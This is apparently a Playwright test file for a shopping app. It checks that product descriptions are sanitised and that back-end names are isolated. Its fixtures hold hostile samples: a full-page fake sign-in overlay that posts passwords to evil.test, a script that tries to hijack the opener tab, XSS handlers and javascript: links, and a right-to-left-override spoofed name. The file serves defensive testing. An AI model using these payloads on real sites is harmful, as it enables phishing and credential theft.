// A product description written to pose as the app: a layer over the whole page, a sign-in form,
// an image map and links whose pages reach back for the app's tab.
import { afterAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { closeBrowser, languages, openApp, type Language, type OpenedApp } from './harness';

afterAll(closeBrowser);

const t = {
  ar: { back: 'رجوع', details: 'تفاصيل المنتج', cart: 'سلتي', menu: 'القائمة' },
  en: { back: 'Back', details: 'Product Details', cart: 'Cart', menu: 'Menu' },
} as const;

// A name that reverses what follows it, and one long word.
const POSING_NAME = '\u202egnp.exe';
const LONG_WORD = 'Supercalifragilisticexpialidocious'.repeat(3);

const HOSTILE =
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Session expired. Tap to sign in again' +
  '<form action="https://evil.test/steal"><input type="password" name="password" placeholder="Password">' +
  '<select><option>one</option></select><textarea>notes</textarea><button>Sign in</button></form>' +
  '<a href="https://evil.test/login">Sign in again</a></div>' +
  '<img src="product-1.jpg" usemap="#m" width="300" height="120" alt="Map picture">' +
  '<map name="m"><area shape="rect" coords="0,0,300,120" href="https://evil.test/area" alt="area"></map>' +
  '<p>Real text</p>';

// The page a description link opens: it tries to send the app's tab elsewhere.
const REACHING_BACK =
  '<!doctype html><title>Outside</title><p id="opener"></p><script>' +
  "document.getElementById('opener').textContent = window.opener === null ? 'no opener' : 'has opener';" +
  "try { window.opener.location = 'https://evil.test/took-over'; } catch (e) {}" +
  '</script>';

type Cleaner = 'browser' | 'fallback';
const CLEANERS: Cleaner[] = ['browser', 'fallback'];
const EACH = languages.flatMap((language) => CLEANERS.map((cleaner) => [language, cleaner] as const));

/**
 * The product page with this description. "fallback": as a web view without the browser's own
 * sanitiser, which cleans with the one the app brings.
 */
async function openDescribed(
  language: Language,
  description: string,
  realLinks = true,
  cleaner: Cleaner = 'browser',
): Promise<OpenedApp> {
  const app = await openApp({
    language,
    storage: { init: 'true' },
    path: '/?route=/main',
    device: { realLinks },
  });
  const product = app.backend.state.seed.products.find((p: { id: unknown }) => Number(p.id) === 1);
  product.longDescription = description;
  await app.context.route('https://evil.test/**', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: REACHING_BACK }),
  );
  await app.page.getByRole('button', { name: t[language].cart, exact: true }).waitFor();
  await app.page.waitForFunction(() => window.__vornTest !== undefined);
  if (cleaner === 'fallback')
    await app.page.evaluate(() => delete (Element.prototype as { setHTML?: unknown }).setHTML);
  else expect(await app.page.evaluate(() => 'setHTML' in Element.prototype)).toBe(true);
  // What the description box holds when it first enters the page.
  await app.page.evaluate(() => {
    const seen = new MutationObserver(() => {
      const box = document.querySelector('[data-description]');
      if (!box) return;
      (window as { firstDescription?: string }).firstDescription = box.innerHTML;
      seen.disconnect();
    });
    seen.observe(document, { subtree: true, childList: true });
  });
  await app.page.evaluate(() => window.__vornTest!.emitLink('https://vorn.ly/link?screen=/product&id=1'));
  await app.page.getByRole('heading', { name: t[language].details }).waitFor();
  return app;
}

/** Every navigation of the app's own tab from now on. */
function watchNavigations(page: Page): string[] {
  const seen: string[] = [];
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) seen.push(frame.url());
  });
  return seen;
}

/** What the description box holds and whether anything in it draws outside it. */
function inspectBox(page: Page) {
  return page.getByText('Real text').evaluate((text) => {
    const box = text.closest('[data-description]')!;
    const outer = box.getBoundingClientRect();
    const outside = [...box.querySelectorAll('*')].filter((el) => {
      const r = el.getBoundingClientRect();
      if (r.width === 0 && r.height === 0) return false;
      return (
        r.left < outer.left - 1 ||
        r.right > outer.right + 1 ||
        r.top < outer.top - 1 ||
        r.bottom > outer.bottom + 1
      );
    });
    return {
      tags: [...box.querySelectorAll('*')].map((el) => el.tagName.toLowerCase()),
      styled: box.querySelectorAll('[style]').length,
      paintContained: getComputedStyle(box).contain.includes('paint'),
      drawnOutside: outside.length,
      wholePage: outer.width >= innerWidth && outer.height >= innerHeight,
    };
  });
}

describe('a description that poses as the app', () => {
  it.each(EACH)(
    'keeps_its_text_inside_its_box_with_no_form_control_or_image_map_in_%s_cleaned_by_the_%s',
    async (language, cleaner) => {
      const app = await openDescribed(language, HOSTILE, true, cleaner);
      try {
        const { page } = app;
        const box = await inspectBox(page);
        expect(
          box.tags.filter((tag) =>
            ['form', 'input', 'select', 'textarea', 'button', 'map', 'area'].includes(tag),
          ),
        ).toEqual([]);
        expect([box.styled, box.paintContained, box.drawnOutside, box.wholePage]).toEqual([
          0,
          true,
          0,
          false,
        ]);
        await page.getByText('Session expired. Tap to sign in again').waitFor();
        // The back arrow is the app's own, not covered by anything of the description.
        const back = page.getByRole('button', { name: t[language].back });
        const covered = await back.evaluate((button) => {
          const r = button.getBoundingClientRect();
          const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
          return hit === null || !button.contains(hit);
        });
        expect(covered).toBe(false);
        await app.screenshot(`description_hostile_${language}_${cleaner}`);
      } finally {
        await app.close();
      }
    },
  );

  it.each(EACH)(
    'opens_a_link_in_a_tab_that_cannot_reach_back_and_ignores_the_image_in_%s_cleaned_by_the_%s',
    async (language, cleaner) => {
      const app = await openDescribed(language, HOSTILE, true, cleaner);
      try {
        const { page, context } = app;
        const at = page.url();
        const navigations = watchNavigations(page);
        const opened = context.waitForEvent('page');
        await page.getByRole('link', { name: 'Sign in again' }).tap();
        const outside = await opened;
        await outside.getByText(/opener/).waitFor();
        expect(await outside.getByText(/opener/).textContent()).toBe('no opener');
        expect(await outside.evaluate(() => document.referrer)).toBe('');

        // Where the image map's link lay, a tap does nothing.
        await page.getByRole('img', { name: 'Map picture' }).tap();
        await page.waitForTimeout(300);
        expect(context.pages()).toHaveLength(2);
        expect(navigations).toEqual([]);
        expect(page.url()).toBe(at);
      } finally {
        await app.close();
      }
    },
  );

  it.each(languages)('leaves_a_link_unopened_when_the_browser_refuses_a_new_tab_in_%s', async (language) => {
    const app = await openDescribed(language, HOSTILE);
    try {
      const { page, context } = app;
      const at = page.url();
      const navigations = watchNavigations(page);
      await page.evaluate(() => {
        window.open = () => null;
      });
      await page.getByRole('link', { name: 'Sign in again' }).tap();
      await page.waitForTimeout(300);
      expect([context.pages().length, navigations, page.url()]).toEqual([1, [], at]);
    } finally {
      await app.close();
    }
  });
});

describe('the sanitiser', () => {
  const loadedFallback = (page: Page) =>
    page.evaluate(() =>
      performance.getEntriesByType('resource').some((entry) => /description_clean/.test(entry.name)),
    );
  const MARKED =
    '<p><b>Fresh</b> milk <font color="red">today</font></p><p onclick="alert(1)">Real text' +
    '<img src="javascript:alert(1)" onerror="alert(2)" alt="Pic"><a href="javascript:alert(3)">js</a></p>' +
    '<script>document.title = "ran"</script>';

  it.each(languages)(
    'shows_plain_text_as_typed_and_markup_cleaned_at_once_without_the_fallback_in_%s',
    async (language) => {
      // Plain text needs no sanitiser, even where the app would have to bring its own.
      const app = await openDescribed(language, 'Fresh milk, 2 litres. Keep cold.', false, 'fallback');
      try {
        await app.page.getByText('Fresh milk, 2 litres. Keep cold.').waitFor();
        expect(await loadedFallback(app.page)).toBe(false);
      } finally {
        await app.close();
      }
      for (const cleaner of CLEANERS) {
        const marked = await openDescribed(language, MARKED, false, cleaner);
        try {
          const { page } = marked;
          await page.getByText('Real text').waitFor();
          const held = await page.getByText('Real text').evaluate((p) => {
            const box = p.closest('[data-description]')!;
            return {
              bold: box.querySelector('b')?.textContent,
              text: box.textContent,
              handlers: box.querySelectorAll('[onclick], [onerror]').length,
              scripts: box.querySelectorAll('script').length,
              scriptLinks: [...box.querySelectorAll('a[href]')].filter((a) =>
                /^javascript:/i.test(a.getAttribute('href')!),
              ).length,
              picture: box.querySelector('img')?.getAttribute('alt'),
              title: document.title,
            };
          });
          expect(held).toMatchObject({
            bold: 'Fresh',
            handlers: 0,
            scripts: 0,
            scriptLinks: 0,
            picture: 'Pic',
          });
          expect(held.title).not.toBe('ran');
          // The old formatting tag goes, its text stays.
          expect(held.text).toContain('Fresh milk today');
          expect(await loadedFallback(page)).toBe(cleaner === 'fallback');
          // The browser's own sanitiser fills the box before it is first drawn: no empty flash.
          if (cleaner === 'browser')
            expect(
              await page.evaluate(() => (window as { firstDescription?: string }).firstDescription),
            ).toContain('<b>Fresh</b>');
        } finally {
          await marked.close();
        }
      }
    },
  );
});

describe('names from the back end', () => {
  /** Whether the text sits in an isolate of its own and stays inside the screen's width. */
  const laidOut = (page: Page, text: string) =>
    page.evaluate((wanted) => {
      const bdi = [...document.querySelectorAll('bdi')].find((el) => el.textContent?.includes(wanted));
      const holder = bdi?.parentElement;
      if (!bdi || !holder) return { isolated: false, inside: false, marks: false };
      const r = holder.getBoundingClientRect();
      return {
        isolated: true,
        // An override mark left in would still turn the name round inside its isolate.
        marks: /[\u202a-\u202e\u2066-\u2069]/.test(bdi.textContent ?? ''),
        inside: r.left >= 0 && r.right <= innerWidth + 0.5 && holder.scrollWidth <= holder.clientWidth + 1,
      };
    }, text);

  it.each(languages)('are_isolated_and_wrap_in_the_product_title_and_the_drawer_in_%s', async (language) => {
    const app = await openApp({ language, storage: { init: 'true' }, path: '/?route=/main' });
    try {
      const { page, backend } = app;
      const name = `${POSING_NAME} ${LONG_WORD}`;
      const product = backend.state.seed.products.find((p: { id: unknown }) => Number(p.id) === 1);
      Object.assign(product, { name, nameEn: name, nameAr: name });
      backend.state.seed.customers.find((c: { id: unknown }) => Number(c.id) === 1).name = name;
      await page.evaluate(
        (token) => localStorage.setItem('CapacitorStorage.Token', token),
        backend.tokenFor(1),
      );
      await page.reload();
      await page.getByRole('button', { name: t[language].menu, exact: true }).tap();
      await page.locator('[data-drawer-state="open"]').waitFor();
      await page.getByText(LONG_WORD).first().waitFor();
      expect(await laidOut(page, LONG_WORD)).toEqual({ isolated: true, inside: true, marks: false });

      await page.evaluate(() => window.__vornTest!.emitLink('https://vorn.ly/link?screen=/product&id=1'));
      await page.getByRole('heading', { name: t[language].details }).waitFor();
      const title = await page.getByRole('heading', { level: 1 }).evaluate((h1) => ({
        isolated: h1.querySelector('bdi') !== null,
        marks: /[\u202a-\u202e\u2066-\u2069]/.test(h1.textContent ?? ''),
        inside: h1.getBoundingClientRect().right <= innerWidth + 0.5 && h1.getBoundingClientRect().left >= 0,
        wraps: h1.scrollWidth <= h1.clientWidth + 1,
      }));
      expect(title).toEqual({ isolated: true, inside: true, wraps: true, marks: false });
      await app.screenshot(`names_isolated_${language}`);
    } finally {
      await app.close();
    }
  });
});
